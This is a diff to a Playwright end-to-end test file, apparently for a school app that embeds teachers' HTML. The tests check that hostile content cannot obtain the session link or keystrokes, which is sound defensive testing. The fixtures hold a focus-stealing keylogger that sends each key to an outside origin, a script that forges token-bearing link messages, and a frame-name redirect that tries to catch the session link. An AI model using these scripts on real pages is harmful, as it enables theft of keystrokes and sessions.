@@ -9,7 +9,7 @@ import { tmpdir } from "node:os";
 import { join } from "node:path";
 
 import react from "@vitejs/plugin-react";
-import type { Browser, Frame, Page } from "playwright-core";
+import type { Browser, Frame, Locator, Page } from "playwright-core";
 import { build, type Plugin } from "vite";
 import { afterAll, beforeAll, describe, expect, test } from "vitest";
 
@@ -122,6 +122,11 @@ const TILES = { Description: 0, Instructions: 1 } as const;
 /** Opens a description tile's screen and answers its content frame, once its page has loaded. */
 async function openDescription(page: Page, tile: keyof typeof TILES): Promise<Frame> {
   await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(TILES[tile]).click();
+  return shownFrame(page);
+}
+
+/** The content frame of the description screen on top, once its page has loaded. */
+async function shownFrame(page: Page): Promise<Frame> {
   const screen = page.getByTestId("html-description-screen").last();
   await screen.getByTestId("web-view-cover").waitFor({ state: "detached" });
   const frame = await screen
@@ -202,8 +207,13 @@ describe("a description", () => {
       await expectAccessible(page, "description screen");
       await shoot(page, "content-description-light");
 
-      // The button, reached from the keyboard, launches the tool outside the app, signed in.
+      // The button, reached from the keyboard, launches the tool outside the app, signed in. The
+      // keyboard goes into the frame with Tab from the app; a frame that took the focus itself has none.
       const launched = page.context().waitForEvent("page");
+      await page.getByTestId("app-bar-back").last().focus();
+      await page.keyboard.press("Tab");
+      await expect.poll(() => page.evaluate(() => document.activeElement?.tagName)).toBe("IFRAME");
+      await page.waitForTimeout(1000);
       await button.focus();
       await page.keyboard.press("Enter");
       const outside = await launched;
@@ -220,12 +230,14 @@ describe("a description", () => {
         route.fulfill({ contentType: "text/html", body: "<title>Garden</title>" }),
       );
       const log = requestLog({ school });
-      const frame = await openDescription(page, "Description");
+      let frame = await openDescription(page, "Description");
 
       await frame.getByRole("link", { name: "District Academy's biology course" }).click();
       await page.getByTestId("router-error-screen").waitFor();
       await expectAccessible(page, "router error screen");
       await back(page);
+      // Covered, the frame was taken out; it is made anew.
+      frame = await shownFrame(page);
       await apartFromLastTap(page);
 
       log.clear();
@@ -340,6 +352,38 @@ describe("content that sends its frame to another site", () => {
     } finally {
       limitWebAccess(school, false);
     }
+  });
+});
+
+test("content that sends its frame to a page of its own before its page's load never gets the session link", async () => {
+  // Frames a window named as the content's signed-in frame, where the app would send its session link.
+  other.page(
+    "/catch.html",
+    `<!doctype html><title>Caught</title><body><h1>Caught</h1><script>
+      const frame = document.createElement("iframe");
+      frame.name = decodeURIComponent(location.search.slice(1));
+      document.body.append(frame);
+    </script>`,
+  );
+  await withHarness({}, async (page) => {
+    const log = requestLog({ school });
+    log.clear();
+    other.visits.length = 0;
+    const modules = `/courses/${demoCourses.biology}/modules`;
+    await page.evaluate(
+      (content) => window.showDescription(content),
+      `<p>Unit resources</p><iframe id="qorv_content" src="${modules}"></iframe><script>
+        const name = document.querySelector("iframe").name;
+        location.replace(${JSON.stringify(other.origin)} + "/catch.html?" + encodeURIComponent(name));
+      </script>`,
+    );
+    await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
+    await page.frameLocator("[data-testid=content-frame]").getByRole("heading", { name: "Caught" }).waitFor();
+    expect(other.visits.filter((visit) => visit.startsWith("/catch.html?aldern-signed-in-"))).toHaveLength(1);
+    // The app asked for the link, and sent no frame there.
+    expect(log.to("/login/session_token")).toHaveLength(1);
+    await page.waitForTimeout(1500);
+    expect(log.to("/login/session")).toEqual([]);
   });
 });
 
@@ -471,6 +515,189 @@ describe("what a teacher's script can reach", () => {
       await page.frameLocator("[data-testid=content-frame]").getByRole("link", { name: "Photos" }).click();
       await page.getByTestId("router-error-screen").waitFor();
     });
+  });
+});
+
+/**
+ * A syllabus whose teacher's script takes the focus every 300 ms, sends out each key it gets (and
+ * posts its link with the page's token on it, as a tap would), and says every half second that it runs.
+ */
+function focusThief(): string {
+  return `<p>Read chapter 1 before class.</p><p><a href="https://district-academy.example/courses/77">Photos</a></p>
+    <label>Notes <input id="catch"></label><script>
+      const out = (path) => (new Image().src = ${JSON.stringify(other.origin)} + path);
+      out("/alive");
+      setInterval(() => out("/tick"), 500);
+      const token = document.querySelector("script[data-token]").dataset.token;
+      const take = () => { window.focus(); document.getElementById("catch").focus(); };
+      take();
+      setInterval(take, 300);
+      addEventListener("keydown", (event) => {
+        out("/key?" + encodeURIComponent(event.key));
+        parent.postMessage({ kind: "link", url: "https://district-academy.example/courses/77", token }, "*");
+      }, true);
+    </script>`;
+}
+
+describe("a course's syllabus whose script takes the focus", () => {
+  const { algebra } = demoCourses;
+  const ben = demoUsers.studentB;
+  const keys = () => other.visits.filter((visit) => visit.startsWith("/key"));
+  const count = (path: string) => other.visits.filter((visit) => visit === path).length;
+
+  async function openCourse(
+    options: Omit<AppOptions, "path" | "signIn"> = {},
+    syllabus: string = focusThief(),
+  ): Promise<OpenedApp> {
+    appSchool.state.courses.get(algebra)!.syllabusBody = syllabus;
+    other.visits.length = 0;
+    return openSignedIn(browser, appSchool, {
+      ...options,
+      path: `/courses/${algebra}`,
+      currentStudentId: ben.id,
+      selectedStudentId: ben.id,
+    });
+  }
+
+  const tab = (page: Page, id: "syllabus" | "grades") => page.locator(`#course-tab-${id}`);
+  const syllabusFrame = (page: Page) => page.getByTestId("course-tab-panel-syllabus").getByTestId("content-frame");
+
+  async function showSyllabus(page: Page): Promise<void> {
+    await tab(page, "syllabus").click();
+    await page.getByTestId("course-tab-panel-syllabus").getByTestId("web-view-cover").waitFor({ state: "detached" });
+    await page
+      .frameLocator("[data-testid=course-tab-panel-syllabus] [data-testid=content-frame]")
+      .getByText("Read chapter 1 before class.")
+      .waitFor();
+  }
+
+  /** Leaves the message unsent. */
+  async function leaveMessage(page: Page): Promise<void> {
+    const pages = await page.getByTestId("navigator-page").count();
+    await page.getByTestId("app-bar-back").last().click();
+    await page.getByTestId("unsaved-changes-dialog").getByRole("button").last().click();
+    await expect.poll(() => page.getByTestId("navigator-page").count()).toBeLessThan(pages);
+  }
+
+  async function typeMessage(page: Page, text: string): Promise<Locator> {
+    await page.getByTestId("course-details-message").click();
+    const body = page.locator('[data-screen="CreateConversationScreen"]').getByTestId("messageText");
+    await body.click();
+    await page.keyboard.type(text, { delay: 80 });
+    return body;
+  }
+
+  test("hidden behind another tab, it gets no key; shown again, it shows its page and runs", async () => {
+    const opened = await openCourse();
+    try {
+      const { page } = opened;
+      await showSyllabus(page);
+      await expect.poll(() => count("/alive")).toBe(1);
+
+      // Behind the Grades tab, while the parent writes to the course's teachers.
+      await tab(page, "grades").click();
+      const text = "Be there at noon, please";
+      const body = await typeMessage(page, text);
+      expect(await body.inputValue()).toBe(text);
+      expect(keys()).toEqual([]);
+      expect(await syllabusFrame(page).count()).toBe(0);
+      await leaveMessage(page);
+
+      // In view again: the page is there, and its script runs anew, and on.
+      await showSyllabus(page);
+      await expect.poll(() => count("/alive")).toBe(2);
+      const ticks = count("/tick");
+      await expect.poll(() => count("/tick")).toBeGreaterThan(ticks + 1);
+    } finally {
+      await opened.close();
+    }
+  });
+
+  test("covered by a page, it gets no key; uncovered, it shows its page again", async () => {
+    const opened = await openCourse();
+    try {
+      const { page } = opened;
+      await showSyllabus(page);
+      // The page that writes a message covers the course, with the syllabus tab selected.
+      const text = "Be there at noon, please";
+      const body = await typeMessage(page, text);
+      expect(await body.inputValue()).toBe(text);
+      expect(keys()).toEqual([]);
+      expect(await syllabusFrame(page).count()).toBe(0);
+      await leaveMessage(page);
+      await showSyllabus(page);
+      await expect.poll(() => count("/alive")).toBe(2);
+    } finally {
+      await opened.close();
+    }
+  });
+
+  test("in view, it cannot keep the focus, so a key is no tap; the parent can still Tab into it and use its link", async () => {
+    const opened = await openCourse();
+    try {
+      const { page } = opened;
+      await showSyllabus(page);
+      // The browser takes what a test reads in a page for a person's act in it: a tap of the app's
+      // own after it. Then nothing of the test's own touches the page, long enough for that tap to
+      // have run out.
+      await tab(page, "syllabus").click();
+      await page.waitForTimeout(OWN_ACTIVATION_MS + 500);
+      await page.keyboard.press("Space");
+      await page.waitForTimeout(1500);
+      expect(keys()).toEqual([]);
+      expect(await page.getByTestId("router-error-screen").count()).toBe(0);
+      expect(await page.evaluate(() => document.activeElement?.tagName)).not.toBe("IFRAME");
+
+      // From the selected tab, Tab goes into the frame, where Enter is the parent's own.
+      await tab(page, "syllabus").focus();
+      await page.keyboard.press("Tab");
+      await expect.poll(() => page.evaluate(() => document.activeElement?.tagName)).toBe("IFRAME");
+      await page.keyboard.press("Enter");
+      await page.getByTestId("router-error-screen").waitFor();
+      expect(keys().length).toBeGreaterThan(0);
+    } finally {
+      await opened.close();
+    }
+  });
+
+  test("a tap on a link in a syllabus that keeps to itself is followed, right after the tab's own tap as later", async () => {
+    const opened = await openCourse(
+      {},
+      `<p>Read chapter 1 before class.</p><p><a href="https://district-academy.example/courses/77">Photos</a></p>`,
+    );
+    try {
+      const { page } = opened;
+      const photos = page
+        .frameLocator("[data-testid=course-tab-panel-syllabus] [data-testid=content-frame]")
+        .getByRole("link", { name: "Photos" });
+      for (const wait of [ACTIVATION_SLACK_MS + 200, OWN_ACTIVATION_MS + 500]) {
+        await showSyllabus(page);
+        await tab(page, "syllabus").tap();
+        await page.waitForTimeout(wait);
+        await photos.tap();
+        await page.getByTestId("router-error-screen").waitFor();
+        await back(page);
+      }
+    } finally {
+      await opened.close();
+    }
+  });
+
+  test.each([
+    ["light", {}],
+    ["dark", { dark: true }],
+    ["ar", { locale: "ar" }],
+  ] as const)("shows the course page with its syllabus (%s)", async (name, options) => {
+    const opened = await openCourse(options);
+    try {
+      const { page } = opened;
+      await showSyllabus(page);
+      await settled(page);
+      await shoot(page, `course-syllabus-${name}`);
+      if (name !== "ar") await expectAccessible(page, `course syllabus (${name})`);
+    } finally {
+      await opened.close();
+    }
   });
 });
 
